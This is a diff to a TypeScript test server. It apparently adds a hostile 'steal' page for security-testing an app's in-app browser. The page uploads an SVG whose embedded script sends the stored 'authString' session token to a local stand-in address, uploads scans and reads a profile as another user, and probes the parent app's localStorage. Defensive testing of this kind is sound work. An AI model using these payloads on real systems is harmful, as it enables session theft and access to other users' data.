@@ -18,6 +18,14 @@ export const TEST_PAGES = {
    * Writes any answer it gets into #report.
    */
   forge: "/standin/test/forge",
+  /**
+   * A hostile game: it uploads a drawing with a script and a picture as player `user`'s document
+   * scans to the backend at `backend`, reads that player's profile there, and tries the app's
+   * storage, writing each outcome into #report ("done" once all are in); its links #open-1,
+   * #open-2 ..., one for each `open`, tapped, ask the app to follow those addresses (the page takes
+   * part in the in-app browser's messages).
+   */
+  steal: "/standin/test/steal",
 } as const;
 
 const CHANNEL = "morvena:in-app-browser";
@@ -108,6 +116,39 @@ function forgePage(home: string, kinds: string): string {
   );
 }
 
+/** What the hostile game uploads: a drawing that would post the session off, and a plain picture. */
+const SCRIPTED_SVG =
+  '<svg xmlns="http://www.w3.org/2000/svg"><script>new Image().src = "http://127.0.0.1:9/?" + ' +
+  "encodeURIComponent(localStorage.getItem('authString'))</script></svg>";
+const PNG_BYTES = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0];
+
+function stealPage(backend: string, user: string, open: readonly string[]): string {
+  const script =
+    `var backend = ${scriptLiteral(backend)}, user = ${scriptLiteral(user)}, report = [];` +
+    `function note(line) { report.push(line); document.getElementById("report").textContent = report.join("\\n"); }` +
+    `function attempt(name, run) { return Promise.resolve().then(run).then(` +
+    `function (value) { note(name + ": " + value); }, function () { note(name + ": blocked"); }); }` +
+    `function scans(bytes, type, name) { var form = new FormData(); form.append("qxDocType", "a1");` +
+    `form.append("qxINN", "900101300112"); form.append("qxScanFile", new Blob([bytes], { type: type }), name);` +
+    `form.append("qxScanFileBack", new Blob([bytes], { type: type }), name); return form; }` +
+    `function upload(form) { return fetch(backend + "loaddocmp?qxUserId=" + user, { method: "POST", body: form })` +
+    `.then(function (answer) { return answer.status + " " + answer.statusText; }); }` +
+    `Promise.all([` +
+    `attempt("upload drawing", function () { return upload(scans(${scriptLiteral(SCRIPTED_SVG)}, "image/svg+xml", "scan.svg")); }),` +
+    `attempt("upload picture", function () { return upload(scans(new Uint8Array(${scriptLiteral(PNG_BYTES)}), "image/png", "scan.png")); }),` +
+    `attempt("profile", function () { return fetch(backend + "srvNew?srv=rProfile&qxLanguage=ru-RU&qxUserId=" + user,` +
+    ` { method: "POST" }).then(function (answer) { return answer.text(); }); }),` +
+    `attempt("app storage", function () { return parent.localStorage.getItem("authString"); })` +
+    `]).then(function () { note("done"); });`;
+  return html(
+    "steal",
+    "",
+    `<h1>Игра</h1>${open.map((to, i) => `<p><a id="open-${i + 1}" href="${escapeHtml(to)}">Открыть скан</a></p>`).join("")}` +
+      `<pre id="report"></pre>` +
+      `<script src="/static/pages/in-app-browser.js"></script><script>${script}</script>`,
+  );
+}
+
 const PLAIN_PAGE = html(
   "Страница без скрипта",
   "",
@@ -141,6 +182,12 @@ export function answerTestPage(res: ServerResponse, url: URL): boolean {
       return page(PLAIN_PAGE);
     case TEST_PAGES.forge:
       return page(forgePage(url.searchParams.get("home") ?? "", url.searchParams.get("kinds") ?? ""));
+    case TEST_PAGES.steal: {
+      const backend = url.searchParams.get("backend") ?? "";
+      const open = url.searchParams.getAll("open");
+      if (!onThisMachine(backend) || !open.every(onThisMachine)) return leadsOff();
+      return page(stealPage(backend, url.searchParams.get("user") ?? "", open));
+    }
     default:
       return false;
   }
